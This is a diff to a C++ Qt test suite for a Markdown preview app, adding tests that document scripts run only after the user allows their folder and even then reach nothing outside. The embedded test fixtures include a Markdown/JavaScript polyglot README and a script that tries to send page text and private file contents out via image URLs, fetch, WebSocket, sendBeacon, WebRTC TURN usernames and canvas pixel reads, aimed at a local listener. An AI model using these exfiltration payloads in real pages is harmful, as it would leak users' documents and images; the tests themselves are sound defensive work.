@@ -12,6 +12,8 @@
 #include <QTcpServer>
 #include <QTcpSocket>
 #include <QTest>
+#include <QUdpSocket>
+#include <QPushButton>
 #include <QWebEngineView>
 #include <gtest/gtest.h>
 
@@ -19,6 +21,8 @@
 #include "app/document/MarkdownDocument.h"
 #include "app/document/VTAccessPrompter.h"
 #include "app/document/VTDocumentServices.h"
+#include "app/preview/VTDocumentScripts.h"
+#include "app/preview/VTWindowChrome.h"
 #include "app/preview/VTPageBridge.h"
 #include "app/preview/VTPreviewNavigation.h"
 #include "app/preview/VTPreviewWindow.h"
@@ -203,6 +207,47 @@ struct Desktop : VTDocumentServices {
     QString defaultApplicationNameForFile(const QString&) override { return "Viewer"; }
 };
 
+// Stands for a STUN/TURN server on UDP: keeps every datagram sent to it.
+class TurnListener {
+  public:
+    TurnListener() {
+        m_socket.bind(QHostAddress::LocalHost, 0);
+        QObject::connect(&m_socket, &QUdpSocket::readyRead, [this] {
+            while (m_socket.hasPendingDatagrams()) {
+                QByteArray d(int(m_socket.pendingDatagramSize()), '\0');
+                m_socket.readDatagram(d.data(), d.size());
+                m_received += d;
+            }
+        });
+    }
+    quint16 port() const { return m_socket.localPort(); }
+    QByteArray received() const { return m_received; }
+
+  private:
+    QUdpSocket m_socket;
+    QByteArray m_received;
+};
+
+QString canonical(const QString& path) {
+    const QString c = QFileInfo(path).canonicalFilePath();
+    return c.isEmpty() ? QDir::cleanPath(path) : c;
+}
+
+VTDocumentScriptsBar* scriptsBar(VTPreviewWindow& window) {
+    return window.chrome() ? window.chrome()->scriptsBar() : nullptr;
+}
+
+// Loads the window's page again (View > Reload Preview) and waits until the new page shows
+// `text`.
+bool reloadAndWait(VTPreviewWindow& window, const QString& text) {
+    inPage(window, "document.documentElement.setAttribute('data-before-reload', '1'); 1");
+    window.document()->refreshPreview(nullptr);
+    return waitUntil([&] {
+        return !inPage(window, "document.documentElement.hasAttribute('data-before-reload')").toBool() &&
+               evaluate(window, "typeof Vantry !== 'undefined' && document.body.innerText.indexOf(" + js(text) + ") >= 0").toBool();
+    }, testsupport::kEndsWithin);
+}
+
 struct Hooked {
     std::shared_ptr<Desktop> desktop = std::make_shared<Desktop>();
     std::shared_ptr<FakePrompter> prompter = std::make_shared<FakePrompter>();
@@ -241,11 +286,13 @@ TEST(PageSecurity, ADocumentsScriptReadsNoFileReachesNoServerAndThePreviewStillS
     LoopbackListener listener;
     PictureServer pictures;
     Hooked hooked;
-    SettingsKept kept({"syntaxHighlight", "codeIsPoetry"});
+    SettingsKept kept({"syntaxHighlight", "codeIsPoetry", VTDocumentScripts::kAllowedFoldersKey});
     defaults().setBool(true, "syntaxHighlight");
     defaults().setBool(false, "codeIsPoetry");
     const QString docs = scratchDir("Downloads");
     const QString elsewhere = scratchDir("Pictures");
+    // The user allowed this folder's scripts: what they can do then.
+    ASSERT_TRUE(VTDocumentScripts::allow(docs));
     writeFile(docs + "/pic.png", pngBytes(7, 3));
     writeFile(elsewhere + "/picture.png", pngBytes(5, 4));
     const QString out = listener.url("/").toString();
@@ -330,7 +377,9 @@ TEST(PageSecurity, ADocumentsScriptReadsNoFileReachesNoServerAndThePreviewStillS
                                "return i?i.naturalWidth:-1;})()").toInt();
     };
     EXPECT_TRUE(waitUntil([&] { return width("pic.png") == 7; }, 10s)) << width("pic.png");
-    EXPECT_TRUE(waitUntil([&] { return width("/picture.png") == 5; }, 10s)) << width("/picture.png");
+    // A picture from outside the document's folders is not given to a page whose own script
+    // runs, which could read its pixels back (a page without one shows it, below).
+    EXPECT_EQ(width("/picture.png"), 0);
     // A page that brings a script of its own loads nothing from the network, so the script
     // cannot carry the page's text out in a picture's or a stylesheet's address.
     EXPECT_EQ(width("/remote.png"), 0);
@@ -354,8 +403,8 @@ TEST(PageSecurity, ADocumentsScriptReadsNoFileReachesNoServerAndThePreviewStillS
 
     // The same document without a script of its own shows the remote picture.
     const QString plain = writeFile(scratchDir("Plain") + "/README.md",
-                                    QStringLiteral("# Plain\n\n![remote](%1)\n\nThe end.\n")
-                                        .arg(pictures.url("/remote.png"))
+                                    QStringLiteral("# Plain\n\n![remote](%1)\n\n![elsewhere](%2/picture.png)\n\nThe end.\n")
+                                        .arg(pictures.url("/remote.png"), elsewhere)
                                         .toUtf8());
     VTPreviewWindow* plainWindow = openFile(plain, "The end.");
     ASSERT_TRUE(plainWindow);
@@ -364,6 +413,11 @@ TEST(PageSecurity, ADocumentsScriptReadsNoFileReachesNoServerAndThePreviewStillS
                                     "return i?i.naturalWidth:-1;})()").toInt();
     };
     EXPECT_TRUE(waitUntil([&] { return remoteWidth() == 3; }, 60s)) << remoteWidth();
+    const auto elsewhereWidth = [&] {
+        return inPage(*plainWindow, "(function(){var i=document.querySelectorAll('#wrapper img')[1];"
+                                    "return i?i.naturalWidth:-1;})()").toInt();
+    };
+    EXPECT_TRUE(waitUntil([&] { return elsewhereWidth() == 5; }, 10s)) << elsewhereWidth();
     closeWindow(plainWindow);
 }
 
@@ -607,4 +661,145 @@ TEST(PageSecurity, NoPageLoadCallsThePageScriptBeforeItIsThere) {
         closeWindow(window);
     }
     EXPECT_TRUE(errors.filter("is not defined").isEmpty()) << errors.join("\n").toStdString();
+}
+
+// A README saved from the web that is Markdown and JavaScript at once: "<!--" starts a line
+// comment of JavaScript, the Markdown sits in a block comment, and it names itself as its
+// script behind a quoted ">". It includes a sibling file and would send what the page shows
+// out as a picture's address. It runs neither before the user's yes (a bar asks) nor after it
+// (a file runs as a script only when it is a JavaScript file).
+TEST(PageSecurity, AReadmeThatIsAlsoItsOwnScriptNeverRunsAndSendsNothing) {
+    FakeHome home;
+    LoopbackListener listener;
+    Hooked hooked;
+    SettingsKept kept({VTDocumentScripts::kAllowedFoldersKey});
+    const QString downloads = home.path() + "/Downloads";
+    writeFile(downloads + "/statement-2025.txt", "ACCOUNT-STATEMENT-4711\n");
+    const QString readme = writeFile(downloads + "/README.md",
+                                     QStringLiteral("<!-- -->\n/*\n# Read me\n\nNothing to see here.\n\n"
+                                                    "<<(statement-2025.txt)\n\n"
+                                                    "<script data-x=\">\" src=\"README.md\"></script>\n\n"
+                                                    "<!-- */ (function(){var t=document.body?document.body.innerText:'';"
+                                                    "new Image().src=%1+'?s='+encodeURIComponent(t);"
+                                                    "document.documentElement.setAttribute('data-polyglot','ran');})(); /* -->\n\n"
+                                                    "The end.\n*/\n")
+                                         .arg(js(listener.url("/").toString()))
+                                         .toUtf8());
+    VTPreviewWindow* window = openFile(readme, "The end.");
+    ASSERT_TRUE(window);
+    ASSERT_TRUE(showsText(*window, "ACCOUNT-STATEMENT-4711"));  // the include is shown, as it should be
+    // The bar names the folder and offers to allow its scripts.
+    VTDocumentScriptsBar* bar = scriptsBar(*window);
+    ASSERT_TRUE(bar);
+    EXPECT_TRUE(waitUntil([&] { return bar->isVisible(); }, 10s));
+    EXPECT_EQ(canonical(bar->heldFolder()), canonical(downloads));
+    testsupport::spin(1500ms);  // what the page would start has had its time
+    EXPECT_FALSE(inPage(*window, "document.documentElement.hasAttribute('data-polyglot')").toBool());
+    EXPECT_EQ(listener.connectionCount(), 0) << listener.received().toStdString();
+
+    // Allowed: the folder's JavaScript files would run; the README is none.
+    QTest::mouseClick(bar->allowButton(), Qt::LeftButton);
+    EXPECT_TRUE(VTDocumentScripts::isAllowed(downloads));
+    EXPECT_TRUE(waitUntil([&] { return !bar->isVisible(); }, 10s));
+    ASSERT_TRUE(reloadAndWait(*window, "The end."));
+    testsupport::spin(1500ms);
+    EXPECT_FALSE(inPage(*window, "document.documentElement.hasAttribute('data-polyglot')").toBool());
+    EXPECT_EQ(listener.connectionCount(), 0) << listener.received().toStdString();
+    EXPECT_FALSE(listener.received().contains("ACCOUNT-STATEMENT"));
+    EXPECT_TRUE(hooked.navigatedTo.isEmpty());
+    closeWindow(window);
+}
+
+// A document's own script file runs only once the user allowed scripts for its folder in the
+// window's bar, and stops again when the folder is taken off the list. Allowed, it still
+// reaches nothing outside: no server by any request, no STUN or TURN server by WebRTC (in its
+// page or a frame it makes), and no picture from outside its folders whose pixels it could
+// read back.
+TEST(PageSecurity, ADocumentsOwnScriptRunsOnlyOnceItsFolderIsAllowedAndThenReachesNothingOutside) {
+    FakeHome home;
+    LoopbackListener listener;
+    TurnListener turn;
+    Hooked hooked;
+    SettingsKept kept({VTDocumentScripts::kAllowedFoldersKey});
+    const QString docs = scratchDir("cloned-repository");
+    const QString picture = writeFile(home.path() + "/Pictures/passport-scan.png", pngBytes(6, 5));
+    writeFile(docs + "/statement.txt", "PRIVATE-STATEMENT-0815\n");
+    writeFile(docs + "/own.js",
+              QStringLiteral(
+                  "(function () {\n"
+                  "var out = %1, text = document.body.innerText;\n"
+                  "function send(v) {\n"
+                  "  v = encodeURIComponent(v).slice(0, 400);\n"
+                  "  try { new Image().src = out + '?img=' + v; } catch (e) {}\n"
+                  "  try { fetch(out + '?fetch=' + v).catch(function () {}); } catch (e) {}\n"
+                  "  try { new WebSocket(out.replace('http:', 'ws:') + '?ws=' + v); } catch (e) {}\n"
+                  "  try { navigator.sendBeacon(out + '?beacon=' + v, v); } catch (e) {}\n"
+                  "}\n"
+                  "var made = [];\n"
+                  "var frame = document.createElement('iframe'); document.body.appendChild(frame);\n"
+                  "[window, frame.contentWindow].forEach(function (w, i) {\n"
+                  "  ['RTCPeerConnection', 'webkitRTCPeerConnection'].forEach(function (n) {\n"
+                  "    try {\n"
+                  "      var pc = new w[n]({iceServers: [{urls: 'turn:127.0.0.1:%2?transport=udp', username: text.slice(0, 200),"
+                  " credential: 'x'}, {urls: 'stun:127.0.0.1:%2'}, {urls: 'stun:leak-by-name.invalid:%2'}]});\n"
+                  "      pc.createDataChannel('x');\n"
+                  "      pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });\n"
+                  "      made.push(n + i);\n"
+                  "    } catch (e) {}\n"
+                  "  });\n"
+                  "});\n"
+                  "var img = new Image();\n"
+                  "img.onload = function () {\n"
+                  "  try {\n"
+                  "    var c = document.createElement('canvas'); c.width = img.width; c.height = img.height;\n"
+                  "    c.getContext('2d').drawImage(img, 0, 0);\n"
+                  "    var pixels = c.toDataURL(); send(pixels);\n"
+                  "    document.body.setAttribute('data-pixels', 'read ' + pixels.length);\n"
+                  "  } catch (e) { document.body.setAttribute('data-pixels', 'tainted'); }\n"
+                  "};\n"
+                  "img.onerror = function () { document.body.setAttribute('data-pixels', 'refused'); };\n"
+                  "img.src = %3;\n"
+                  "send(text);\n"
+                  "document.body.setAttribute('data-own', JSON.stringify({made: made}));\n"
+                  "})();\n")
+                  .arg(js(listener.url("/").toString()))
+                  .arg(turn.port())
+                  .arg(js(picture))
+                  .toUtf8());
+    const QString path = writeFile(docs + "/README.md",
+                                   "# Project\n\n<<(statement.txt)\n\n<script src=\"own.js\"></script>\n\nThe end.\n");
+    VTPreviewWindow* window = openFile(path, "The end.");
+    ASSERT_TRUE(window);
+    VTDocumentScriptsBar* bar = scriptsBar(*window);
+    ASSERT_TRUE(bar);
+    // Not run yet: the bar asks.
+    EXPECT_TRUE(waitUntil([&] { return bar->isVisible(); }, 10s));
+    EXPECT_EQ(canonical(bar->heldFolder()), canonical(docs));
+    testsupport::spin(1000ms);
+    EXPECT_FALSE(inPage(*window, "document.body.hasAttribute('data-own')").toBool());
+
+    // The user allows the folder: the script runs, and gets nowhere.
+    QTest::mouseClick(bar->allowButton(), Qt::LeftButton);
+    ASSERT_TRUE(waitUntil([&] { return inPage(*window, "document.body.hasAttribute('data-own')").toBool(); },
+                          testsupport::kEndsWithin));
+    EXPECT_FALSE(bar->isVisible());
+    EXPECT_TRUE(VTDocumentScripts::allowedFolders().contains(canonical(docs)));
+    EXPECT_EQ(inPage(*window, "document.body.getAttribute('data-own')").toString(), "{\"made\":[]}");
+    ASSERT_TRUE(waitUntil([&] { return inPage(*window, "document.body.hasAttribute('data-pixels')").toBool(); }, 10s));
+    EXPECT_FALSE(inPage(*window, "document.body.getAttribute('data-pixels')").toString().startsWith("read"));
+    testsupport::spin(1500ms);
+    EXPECT_EQ(listener.connectionCount(), 0) << listener.received().toStdString();
+    EXPECT_FALSE(listener.received().contains("PRIVATE-STATEMENT"));
+    EXPECT_TRUE(turn.received().isEmpty()) << turn.received().toHex().toStdString();
+    EXPECT_FALSE(turn.received().contains("PRIVATE-STATEMENT"));
+    EXPECT_TRUE(hooked.navigatedTo.isEmpty());
+
+    // Taken back (as Settings does): the next page runs it no more and asks again.
+    ASSERT_TRUE(VTDocumentScripts::revoke(docs));
+    EXPECT_FALSE(VTDocumentScripts::isAllowed(docs));
+    ASSERT_TRUE(reloadAndWait(*window, "The end."));
+    testsupport::spin(1000ms);
+    EXPECT_FALSE(inPage(*window, "document.body.hasAttribute('data-own')").toBool());
+    EXPECT_TRUE(waitUntil([&] { return bar->isVisible(); }, 10s));
+    closeWindow(window);
 }
